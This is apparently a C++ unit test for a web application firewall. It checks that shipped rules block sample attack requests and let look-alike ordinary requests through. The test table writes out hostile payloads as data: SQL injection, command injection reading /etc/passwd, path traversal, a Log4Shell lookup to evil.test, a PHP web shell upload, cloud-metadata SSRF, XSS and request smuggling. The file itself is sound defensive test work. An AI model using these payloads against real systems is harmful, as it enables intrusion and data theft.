// Each shipped rule, run by the real runtime and detectors: one attack of its
// kind blocked, and an ordinary request that looks like it passed.
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "engine/script/rule_runner.h"
#include "engine/script/rule_set.h"

namespace {

using zelta::engine::RequestView;
using zelta::engine::RuleRunner;
using zelta::engine::RuleSet;
using zelta::engine::RuleSource;

struct Req {
  std::string method = "GET", uri = "/";
  std::vector<std::pair<std::string, std::string>> headers;
  std::string body;
  std::string ip = "203.0.113.9";

  // Host and User-Agent are supplied for every request, so a case lists only the headers that
  // matter to it. The host also decides which Referer counts as the site's own in the session
  // fixation case.
  RequestView view() const {
    RequestView v;
    v.ip = ip;
    v.host = "www.example.com";
    v.method = method;
    v.uri = uri;
    v.headers.emplace_back("Host", "www.example.com");
    v.headers.emplace_back("User-Agent", "Mozilla/5.0 (X11; Linux x86_64) Firefox/120.0");
    for (const auto& [n, val] : headers)
      v.headers.emplace_back(n, val);
    v.body = body;
    return v;
  }
};

Req get(std::string uri) {
  Req r;
  r.uri = std::move(uri);
  return r;
}

Req post(std::string body) {
  Req r;
  r.method = "POST";
  r.headers = {{"Content-Type", "application/x-www-form-urlencoded"}};
  r.body = std::move(body);
  return r;
}

Req json(std::string body) {
  Req r = post(std::move(body));
  r.headers = {{"Content-Type", "application/json"}};
  return r;
}

// The boundary in the header must match the one in the body, where each delimiter has two dashes
// in front and the last has two more behind. The filename is inserted unescaped, so it must not
// contain a double quote. The part's content type is fixed, leaving name and content as the only
// differences between uploads.
Req upload(const std::string& filename, const std::string& content) {
  Req r;
  r.method = "POST";
  r.headers = {{"Content-Type", "multipart/form-data; boundary=b0undary"}};
  r.body = "--b0undary\r\nContent-Disposition: form-data; name=\"file\"; filename=\"" + filename +
           "\"\r\nContent-Type: application/octet-stream\r\n\r\n" + content +
           "\r\n--b0undary--\r\n";
  return r;
}

// Takes the request by value and returns the changed copy, so it can wrap get() inside the case
// table.
Req withHeader(Req r, std::string name, std::string value) {
  r.headers.emplace_back(std::move(name), std::move(value));
  return r;
}

// Reads the rule from the source tree, so the test runs the very text that ships. A file that
// cannot be opened gives an empty string and no failure at this point.
std::string shipped(const std::string& id) {
  std::ifstream in(std::string(ZELTA_TESTS_DIR) + "/../src/updater/rules/" + id + ".lua");
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

struct Case {
  int64_t rule;
  const char* what;
  Req attack, ordinary;
};

TEST(ScriptShippedRules, EachBlocksItsAttackAndPassesALookAlike) {
  const Case cases[] = {
      {15, "upload name", upload("shell.php", "x"), upload("photo.png", "\x89PNG")},
      {15, "entity-hidden name", upload("a.&#112;hp", "x"), upload("report.pdf", "%PDF-1.4")},
      {23, "header line break", get("/?a=1%0d%0aSet-Cookie:%20x=1"), get("/?a=1%2C2")},
      {26, "repeated parameter", get("/?id=1&id=2"), get("/?id=1&ids=2")},
      {45, "SQL injection", get("/item?id=1'%20or%20'1'='1"), get("/search?q=select+a+union+card")},
      {45, "SQL in a form", post("user=admin'--&pw=x"), post("user=O%27Brien&pw=x")},
      {47, "command injection", post("host=127.0.0.1%3Bcat%20/etc/passwd"),
       post("host=127.0.0.1&note=cat+and+dog")},
      {49, "path traversal", get("/download?file=../../../../etc/passwd"),
       get("/download?file=docs/manual.pdf")},
      {51, "SSRF", get("/fetch?url=gopher://127.0.0.1:6379/_INFO"),
       get("/fetch?url=https://www.example.org/")},
      {53, "PHP wrapper", get("/?page=php://filter/resource=index.php"), get("/?page=php-manual")},
      {53, "PHP in an upload", upload("a.txt", "<?php system($_GET['c']); ?>"),
       upload("a.txt", "plain <b>text</b>")},
      {55, "Log4Shell", withHeader(get("/"), "X-Api-Version", "${jndi:ldap://evil.test/a}"),
       withHeader(get("/"), "X-Api-Version", "${version}")},
      {56, "XSS", get("/?q=%3Cscript%3Ealert(1)%3C/script%3E"), get("/?q=3+%3C+5+and+a%3Eb")},
      {57, "session fixation", get("/login?PHPSESSID=abc123"),
       withHeader(get("/login?PHPSESSID=abc123"), "Referer", "https://www.example.com/home")},
      // The rules only new installations ship. Each kind they judge once,
      // against the ordinary request it is likeliest to be mistaken for.
      {71, "SQL in a path segment", get("/get/if(now()=sysdate(),sleep(12),0)"),
       get("/wiki/Python_(programming_language)")},
      {71, "XSS in the path", get("/index.php/%3Csvg/onload=alert()"),
       get("/tags/c%2B%2B/%E8%8C%B6%E5%85%B7")},
      {71, "PHP call as a segment", get("/get/unpack()"), get("/recipes/ping-pong-cake-pops")},
      {71, "line break in the path", get("/index.php/PHP_VALUE%0Asession.auto_start=1"),
       get("/blog/2024/05/select-the-right-union-for-you")},
      {71, "hidden tool folder", get("/.codex/config.toml"),
       get("/.well-known/openid-configuration")},
      {71, "backup and log", get("/backup.sql.zip"), get("/downloads/manual.zip")},
      {71, "log file", get("/wp-content/debug.log"), get("/blog/changelog")},
      {72, "prototype pollution", get("/?a[constructor][prototype][x]=1"),
       get("/api/v1/orders?page[size]=20&page[number]=2")},
      {72, "__proto__ JSON key", json(R"j({"title":{"__proto__":{"admin":true}}})j"),
       json(R"j({"title":{"proto":"x","items":[{"id":1}]}})j")},
      {72, "NoSQL operator", get("/user?name[$ne]=x"), get("/user?name[first]=x")},
      {72, "SQL in a JSON key", json(R"j({"1 union all select 1,2,3":"x"})j"),
       json(R"j({"union jack":"cushion"})j")},
      {72, "XSS in a form name", post("%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E=1"),
       post("note=%3Cb%3Ebold%3C%2Fb%3E")},
      {72, "LDAP in a JSON key", json(R"j({"session=value)(uid=*":"x"})j"),
       json(R"j({"note (see above)":"x"})j")},
      {72, "framework session id", get("/auth?laravel_session=eyJpdiI6"),
       withHeader(get("/auth?laravel_session=eyJpdiI6"), "Referer", "https://www.example.com/a")},
      {73, "script in X-Filename", withHeader(get("/upload"), "X-Filename", "shell.php.."),
       withHeader(get("/upload"), "X-Filename", "holiday.php-notes.txt")},
      {73, "upload name header", withHeader(get("/upload"), "X-Upload-Name", "a.phtml"),
       withHeader(get("/upload"), "X-Upload-Name", "a.html")},
      {73, "spaced extension", withHeader(get("/upload"), "X-File-Name", "shell. jspx"),
       withHeader(get("/upload"), "X-File-Name", "shell.jpg")},
      {73, "PHP session file", upload("sess_d8ew88tqmabdcokhumchy8htqm", "x"),
       upload("sess_notes.txt", "x")},
      {73, "site configuration", withHeader(get("/upload"), "X.Filename", "wp-config_php.txt"),
       withHeader(get("/upload"), "X.Filename", "config-backup-howto.txt")},
      {74, "include by IP", get("/?src=https://66.240.183.75/crash.php"),
       get("/?src=https://cdn.example.org/img/logo.png")},
      {74, "include-path parameter", get("/a.php?mosConfig_absolute_path=https://evil.test"),
       get("/a.php?mosConfig_absolute_path=https://www.example.com:8443/")},
      {74, "cloud metadata", get("/fetch?u=http%3A%2F%2F169.254.169.254%2Flatest%2Fuser-data"),
       get("/fetch?u=https%3A%2F%2Fnews.example.org%2F169.254.169.254")},
      {74, "internal name", get("/fetch?url=kubernetes.default.svc.cluster.local/"),
       get("/fetch?url=mylocalhost.example.com/")},
      {74, "request smuggling", post("var=aaa%0aGET+/+HTTP/1.1"),
       post("var=Got+the+HTTP/2+upgrade+working%0Athanks")},
      {74, "response splitting", get("/?lang=x%0d%0aContent-Length:%200%0d%0a%0d%0a"),
       get("/?note=line+one%0d%0aline+two")},
      {74, "LDAP filter", get("/?user=admin)(%7C(password%3D*"), get("/?q=usb-c+(2+pack)+(black)")},
      {74, "PHP-only function", post("foo=get_defined_vars%28%29%5B0%5D"),
       post("foo=print+(2+copies)")},
      {74, "unix: proxy target", get("/?unix:AAAAAAAAA|http://example.org/"),
       get("/?os=unix%3A+a+history")},
  };
  std::vector<RuleSource> sources;
  for (const char* id : {"15", "23", "26", "45", "47", "49", "51", "53", "55", "56", "57", "69",
                         "71", "72", "73", "74"})
    sources.push_back({std::stoll(id), std::string("rule ") + id, shipped(id)});
  std::vector<std::string> problems;
  auto set = RuleSet::build(sources, &problems);
  ASSERT_TRUE(problems.empty()) << problems.front();
  ASSERT_EQ(set->rules().size(), 16u);

  RuleRunner runner;
  // The second round meets values the runner has judged before: every
  // verdict stays what it was.
  for (int round = 1; round <= 2; ++round) {
    for (const auto& c : cases) {
      auto v = runner.inspect(*set, {c.rule}, c.attack.view());
      EXPECT_TRUE(v.block) << c.rule << " " << c.what << " round " << round;
      EXPECT_FALSE(v.detail.empty()) << c.rule << " " << c.what;
      EXPECT_FALSE(runner.inspect(*set, {c.rule}, c.ordinary.view()).block)
          << c.rule << " " << c.what << " (ordinary request) round " << round;
    }
  }
  EXPECT_GT(runner.counters().verdictHits, 0u);
  EXPECT_EQ(runner.counters().errors, 0u);

  // Region restriction without a database: private clients and IPv6 pass,
  // a public IPv4 client has no location and is refused.
  Req lan = get("/");
  lan.ip = "192.168.3.4";
  Req v6 = get("/");
  v6.ip = "2001:db8::1";
  EXPECT_FALSE(runner.inspect(*set, {69}, lan.view()).block);
  EXPECT_FALSE(runner.inspect(*set, {69}, v6.view()).block);
  auto v = runner.inspect(*set, {69}, get("/").view());
  EXPECT_TRUE(v.block);
  EXPECT_EQ(v.detail, "限制非中国地区访问");

  // An ordinary request passes every rule but 69 at once.
  Req shop = post("q=select+red+shoes&name=O%27Brien&note=drop+me+a+line");
  shop.headers.emplace_back("Cookie", "cart=12; lang=zh-CN");
  shop.headers.emplace_back("Referer", "https://www.example.com/list?page=2");
  EXPECT_FALSE(
      runner
          .inspect(*set, {15, 23, 26, 45, 47, 49, 51, 53, 55, 56, 57, 71, 72, 73, 74}, shop.view())
          .block);
}

}  // namespace
